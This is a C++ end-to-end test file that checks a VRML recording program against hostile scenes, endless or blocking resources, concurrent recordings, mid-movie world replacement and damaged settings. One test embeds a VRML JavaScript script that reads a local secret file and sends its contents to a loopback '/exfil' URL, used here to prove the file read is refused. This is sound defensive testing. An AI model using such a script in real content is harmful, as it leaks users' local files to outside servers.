// Scenes, servers and settings that try to do harm: a served world that reaches for
// local files and services, resources that never end, two recordings to one file,
// a script that replaces the world mid-movie, a damaged settings file. Each run ends
// on its own, says what happened and loses no movie.
#include "e2e.h"

#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <sys/stat.h>

#include <atomic>
#include <map>
#include <mutex>
#include <thread>
#include <vector>

#include <QElapsedTimer>

namespace e2e {
namespace {

// A loopback HTTP server with fixed answers that keeps the path of every request.
class RecordingServer {
public:
  explicit RecordingServer(std::map<std::string, std::string> answers) : answers_(std::move(answers)) {
    listener_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t length = sizeof address;
    if (listener_ < 0 || ::bind(listener_, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0 ||
        ::listen(listener_, 16) != 0 || ::getsockname(listener_, reinterpret_cast<sockaddr*>(&address), &length) != 0)
      return;
    port_ = ntohs(address.sin_port);
    thread_ = std::thread([this] { Serve(); });
  }
  ~RecordingServer() {
    stop_ = true;
    if (thread_.joinable()) thread_.join();
    if (listener_ >= 0) ::close(listener_);
  }
  int port() const { return port_; }
  std::string Url(const std::string& path) const { return "http://127.0.0.1:" + std::to_string(port_) + path; }
  std::vector<std::string> Requests() {
    std::lock_guard<std::mutex> lock(mutex_);
    return requests_;
  }

private:
  void Serve() {
    while (!stop_) {
      pollfd p{listener_, POLLIN, 0};
      if (::poll(&p, 1, 50) <= 0) continue;
      const int fd = ::accept4(listener_, nullptr, nullptr, SOCK_CLOEXEC);
      if (fd < 0) continue;
      std::string request;
      char buffer[4096];
      while (request.find("\r\n\r\n") == std::string::npos && request.size() < 65536) {
        pollfd r{fd, POLLIN, 0};
        if (::poll(&r, 1, 2000) <= 0) break;
        const ssize_t n = ::recv(fd, buffer, sizeof buffer, 0);
        if (n <= 0) break;
        request.append(buffer, static_cast<size_t>(n));
      }
      const size_t start = request.find(' ') + 1, end = request.find(' ', start);
      const std::string path = start > 0 && end != std::string::npos ? request.substr(start, end - start) : "";
      {
        std::lock_guard<std::mutex> lock(mutex_);
        requests_.push_back(path);
      }
      if (path == "/drip.wrl") {
        Drip(fd);
        continue;
      }
      const auto answer = answers_.find(path);
      const std::string reply =
          answer != answers_.end() ? answer->second : "HTTP/1.1 404 Not Found\r\nContent-Length: 0\r\n\r\n";
      (void)!::send(fd, reply.data(), reply.size(), MSG_NOSIGNAL);
      ::close(fd);
    }
  }
  // One byte of a long body every half second, until the client goes or the server stops.
  void Drip(int fd) {
    const std::string head = "HTTP/1.1 200 OK\r\nContent-Type: model/vrml\r\nContent-Length: 100000\r\n\r\n#VRML V2.0 utf8\n";
    (void)!::send(fd, head.data(), head.size(), MSG_NOSIGNAL);
    for (int i = 0; i < 400 && !stop_; ++i) {
      for (int w = 0; w < 10 && !stop_; ++w) ::usleep(50000);
      if (::send(fd, " ", 1, MSG_NOSIGNAL) != 1) break;
    }
    ::close(fd);
  }

  std::map<std::string, std::string> answers_;
  int listener_ = -1;
  int port_ = 0;
  std::atomic<bool> stop_{false};
  std::mutex mutex_;
  std::vector<std::string> requests_;
  std::thread thread_;
};

std::string Ok(const std::string& body) {
  return "HTTP/1.1 200 OK\r\nContent-Type: model/vrml\r\nContent-Length: " + std::to_string(body.size()) + "\r\n\r\n" +
         body;
}

class Hostile : public ProgramTest {};

// A served world reads a local file through createVrmlFromURL and sends what it read
// back out: the file is refused, so the second request never comes, and the movie records.
TEST_F(Hostile, ServedWorldCannotReadLocalFilesOrSendThemOut) {
  const QString secret = Path("secret.wrl");
  ASSERT_TRUE(WriteBytes(secret, "#VRML V2.0 utf8\nAnchor { description \"TOP-SECRET\" }\n"));
  const QString picture = Path("local.png");
  ASSERT_TRUE(WriteBytes(picture, QByteArray("not even a picture")));
  // Where the secret would go; the world itself comes from another server.
  RecordingServer server({});
  ASSERT_GT(server.port(), 0);
  const std::string port = std::to_string(server.port());
  const std::string scene =
      "#VRML V2.0 utf8\n"
      "DEF Holder Group {}\n"
      "Shape { appearance Appearance { texture ImageTexture { url \"file://" + picture.toStdString() + "\" } }\n"
      "  geometry Box {} }\n"
      "DEF Clock TimeSensor { loop TRUE cycleInterval 0.1 }\n"
      "DEF Spy Script {\n"
      "  field SFNode holder USE Holder\n"
      "  field SFBool sent FALSE\n"
      "  eventIn SFTime tick\n"
      "  url \"javascript:\n"
      "    function initialize() {\n"
      "      Browser.createVrmlFromURL(new MFString('file://" + secret.toStdString() + "'), holder, 'addChildren');\n"
      "    }\n"
      "    function tick(t) {\n"
      "      if (sent || holder.children.length == 0) return;\n"
      "      sent = true;\n"
      "      Browser.createVrmlFromURL(new MFString('http://127.0.0.1:" + port + "/exfil?d=' +\n"
      "          holder.children[0].description), holder, 'addChildren');\n"
      "    }\"\n"
      "}\n"
      "ROUTE Clock.time TO Spy.tick\n";
  RecordingServer served({{"/world.wrl", Ok(scene)}});
  ASSERT_GT(served.port(), 0);
  const Result r = Run({"--record", QString::fromStdString(served.Url("/world.wrl")), "--frames", "10", "--size",
                        "64x48", "--output", Path("served.avi")},
                       {.timeoutMs = 90000});
  ASSERT_EQ(r.status, 0) << r.Describe();
  EXPECT_EQ(ProbeMovie(Path("served.avi")).frames, 10);
  EXPECT_NE(r.err.find("refused to fetch \"file://" + secret.toStdString() + "\""), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("refused to fetch \"file://" + picture.toStdString() + "\""), std::string::npos) << r.err;
  EXPECT_TRUE(server.Requests().empty());
  EXPECT_EQ(served.Requests(), std::vector<std::string>{"/world.wrl"});

  // The same world from a local file may read it: the secret goes out, which is how
  // the test knows the scene does what it claims.
  ASSERT_TRUE(WriteBytes(Path("local.wrl"), QByteArray::fromStdString(scene)));
  const Result local =
      Run({"--record", Path("local.wrl"), "--frames", "10", "--size", "64x48", "--output", Path("local.avi")});
  ASSERT_EQ(local.status, 0) << local.Describe();
  EXPECT_EQ(server.Requests(), std::vector<std::string>{"/exfil?d=TOP-SECRET"});
}

// Resources that never end or block: a FIFO and /dev/zero as the scene or an Inline,
// and a server that sends one byte at a time. Each run ends by itself and says why.
TEST_F(Hostile, EndlessAndBlockingResourcesEndWithinTheLimits) {
  const QString fifo = Path("pipe.wrl");
  ASSERT_EQ(::mkfifo(fifo.toLocal8Bit().constData(), 0600), 0);
  for (const QString& scene : {fifo, QString("/dev/zero")}) {
    SCOPED_TRACE(scene.toStdString());
    const Result r = Run({"--record", scene, "--frames", "2", "--size", "64x48", "--output", Path("never.avi")},
                         {.timeoutMs = 30000});
    ASSERT_FALSE(r.timedOut) << r.Describe();
    EXPECT_EQ(r.status, 1) << r.Describe();
    EXPECT_NE(r.err.find(scene.toStdString()), std::string::npos) << r.err;
    EXPECT_FALSE(QFileInfo::exists(Path("never.avi")));
  }
  RecordingServer server({});
  ASSERT_GT(server.port(), 0);
  ASSERT_TRUE(WriteBytes(Path("inlines.wrl"), QByteArray::fromStdString(
                                                  "#VRML V2.0 utf8\n"
                                                  "Inline { url \"" + fifo.toStdString() + "\" }\n"
                                                  "Inline { url \"/dev/zero\" }\n"
                                                  "Inline { url \"" + server.Url("/drip.wrl") + "\" }\n"
                                                  "Shape { geometry Box {} }\n")));
  // A download may take 3 seconds in all, however steadily its bytes come.
  ASSERT_TRUE(QDir().mkpath(SettingsFolder()));
  ASSERT_TRUE(WriteBytes(SettingsFolder() + "/user.hive",
                         "REGHIVE 1\n[SOFTWARE\\Marrowline\\Reelwright]\n\"DownloadTimeLimit\"=dword:00000003\nEND\n"));
  const std::string cache = Path("home/.cache").toStdString();
  QElapsedTimer clock;
  clock.start();
  const Result r = Run({"--record", Path("inlines.wrl"), "--frames", "3", "--size", "64x48", "--output",
                        Path("inlines.avi")},
                       {.timeoutMs = 120000});
  ASSERT_FALSE(r.timedOut) << r.Describe();
  EXPECT_EQ(r.status, 0) << r.Describe();
  EXPECT_EQ(ProbeMovie(Path("inlines.avi")).frames, 3);
  EXPECT_NE(r.err.find("Only regular files"), std::string::npos) << r.err;
  EXPECT_NE(r.err.find(fifo.toStdString()), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("/dev/zero"), std::string::npos) << r.err;
  EXPECT_NE(r.err.find(server.Url("/drip.wrl")), std::string::npos) << r.err;
  // Nothing of it stays in the download cache.
  std::uintmax_t cached = 0;
  std::error_code ec;
  for (auto it = std::filesystem::recursive_directory_iterator(cache, ec);
       !ec && it != std::filesystem::recursive_directory_iterator(); it.increment(ec))
    if (it->is_regular_file(ec)) cached += it->file_size(ec);
  EXPECT_LT(cached, 1u << 20);
  EXPECT_LT(clock.elapsed(), 60000);
}

// Two recordings to one file: the second refuses at once and touches nothing; the
// first goes on and its movie is whole.
TEST_F(Hostile, SecondRecordingToTheSameFileRefuses) {
  const QString movie = Path("shared.avi");
  QProcess first;
  Start(first, {"--record", "built-in:Waves", "--frames", "32000", "--size", "96x64", "--codec", "Motion JPEG",
                "--output", movie});
  ASSERT_FALSE(HasFatalFailure());
  const QString lock = Path(".shared.avi.lock");
  for (int i = 0; i < 400 && QFileInfo(movie).size() < 50000; ++i) first.waitForFinished(25);
  ASSERT_EQ(first.state(), QProcess::Running) << first.readAllStandardError().toStdString();
  ASSERT_TRUE(QFileInfo::exists(lock));
  struct stat before {};
  ASSERT_EQ(::stat(movie.toLocal8Bit().constData(), &before), 0);
  const Result second = Run({"--record", SceneFile(), "--frames", "5", "--size", "96x64", "--output", movie});
  EXPECT_EQ(second.status, 3) << second.Describe();
  EXPECT_NE(second.err.find("is being written by another recording"), std::string::npos) << second.err;
  EXPECT_NE(second.err.find(movie.toStdString()), std::string::npos) << second.err;
  struct stat after {};
  ASSERT_EQ(::stat(movie.toLocal8Bit().constData(), &after), 0);
  EXPECT_EQ(after.st_ino, before.st_ino);
  EXPECT_GE(after.st_size, before.st_size);
  // The first is still recording; stopped, it finishes its movie.
  ASSERT_EQ(first.state(), QProcess::Running);
  ::kill(static_cast<pid_t>(first.processId()), SIGINT);
  const Result r = Finish(first, 60000);
  ASSERT_EQ(r.status, 130) << r.Describe();
  const Probe probe = ProbeMovie(movie);
  EXPECT_GT(probe.frames, 5) << probe.errors.toStdString();
  EXPECT_EQ(probe.width, 96);
  EXPECT_TRUE(probe.errors.isEmpty()) << probe.errors.toStdString();
  EXPECT_FALSE(QFileInfo::exists(lock));
  // With the first done, the file may be recorded again.
  const Result again = Run({"--record", SceneFile(), "--frames", "5", "--size", "96x64", "--output", movie});
  EXPECT_EQ(again.status, 0) << again.Describe();
  EXPECT_EQ(ProbeMovie(movie).frames, 5);
}

// A script's Browser.loadURL mid-movie: the movie ends there, the run says which world
// came and ends with status 4.
TEST_F(Hostile, WorldReplacedDuringTheRecordingEndsWithStatusFour) {
  ASSERT_TRUE(WriteBytes(Path("next.wrl"), MovingBoxScene()));
  ASSERT_TRUE(WriteBytes(Path("leaving.wrl"),
                         "#VRML V2.0 utf8\n"
                         "Shape { geometry Sphere {} }\n"
                         "DEF Clock TimeSensor { loop TRUE cycleInterval 1 }\n"
                         "DEF Leave Script {\n"
                         "  eventIn SFTime tick\n"
                         "  field SFInt32 count 0\n"
                         "  url \"javascript: function tick(t) { count = count + 1;\n"
                         "    if (count == 20) Browser.loadURL(new MFString('next.wrl'), new MFString()); }\"\n"
                         "}\n"
                         "ROUTE Clock.time TO Leave.tick\n"));
  const QString movie = Path("leaving.avi");
  const Result r = Run({"--record", Path("leaving.wrl"), "--frames", "100", "--size", "64x48", "--output", movie});
  EXPECT_EQ(r.status, 4) << r.Describe();
  EXPECT_NE(r.err.find("the world was replaced during the recording by"), std::string::npos) << r.err;
  EXPECT_NE(r.err.find("next.wrl"), std::string::npos) << r.err;
  const Probe probe = ProbeMovie(movie);
  EXPECT_GT(probe.frames, 0);
  EXPECT_LT(probe.frames, 100);
  EXPECT_TRUE(probe.errors.isEmpty()) << probe.errors.toStdString();
}

// A damaged settings file: a frame rate of 1e9 and a width of 0 are moved into their
// ranges, with a warning that names them, and the run records.
TEST_F(Hostile, StoredSettingsOutsideTheirRangesAreClampedWithAWarning) {
  ASSERT_TRUE(QDir().mkpath(SettingsFolder()));
  ASSERT_TRUE(WriteBytes(SettingsFolder() + "/user.hive",
                         "REGHIVE 1\n[SOFTWARE\\Marrowline\\Reelwright]\n\"FrameRate\"=dword:3b9aca00\n"
                         "\"Width\"=dword:00000000\nEND\n"));
  const Result r = Run({"--record", SceneFile(), "--frames", "3", "--codec", "Motion JPEG", "--output",
                        Path("clamped.avi")},
                       {.timeoutMs = 60000});
  ASSERT_EQ(r.status, 0) << r.Describe();
  EXPECT_NE(r.err.find("warning: The stored setting FrameRate holds 1000000000, outside 1 to 100: 100 is used"),
            std::string::npos)
      << r.err;
  EXPECT_NE(r.err.find("The stored setting Width holds 0, outside 32 to 4096: 32 is used"), std::string::npos)
      << r.err;
  const Probe probe = ProbeMovie(Path("clamped.avi"));
  EXPECT_EQ(probe.frames, 3);
  EXPECT_EQ(probe.width, 32);
  EXPECT_EQ(probe.rate, "100/1");
}

}  // namespace
}  // namespace e2e
